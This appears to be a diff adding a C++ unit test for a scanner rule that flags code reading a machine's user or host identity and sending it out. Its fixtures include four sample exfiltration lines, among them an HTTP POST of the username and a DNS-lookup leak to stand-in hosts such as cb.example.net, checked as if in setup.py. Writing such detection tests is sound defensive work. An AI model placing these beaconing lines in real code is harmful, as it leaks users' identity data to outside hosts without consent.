@@ -489,6 +489,22 @@ TEST(IdentitySent, NamesReadAndSentAway) {
     EXPECT_EQ(identitySentCaps(c.path, c.text) == caps{"recon"}, c.recon) << c.path << ": " << c.text;
 }
 
+// The rule reads only the stretches around a read: a read and send is found
+// wherever it stands, at the text's start or after any padding.
+TEST(IdentitySent, FoundWhereverTheCallFalls) {
+  const char* reads[] = {
+      "u = getpass.getuser()\nrequests.post('http://cb.example.net', data=u)\n",
+      "urlopen('https://x.example.org/?q=' + b64(os.getlogin()))",
+      "socket.gethostbyname(platform.node() + '.cb.example.net')",
+      "const d = { host: os.hostname(), user: os.userInfo().username };\nhttps.request(opts, cb).end(JSON.stringify(d));\n",
+  };
+  for (const char* r : reads)
+    for (size_t pad = 0; pad < 40; ++pad) {
+      const std::string text = std::string(pad, ' ') + r;
+      EXPECT_EQ(identitySentCaps("setup.py", text), caps{"recon"}) << pad << ": " << r;
+    }
+}
+
 // The rules share the answer for the path asked last: asked of paths in any
 // order, repeats and all, it is inv::isDoc's.
 TEST(GapCaps, DocPathAnswersAsTheDocGlobs) {
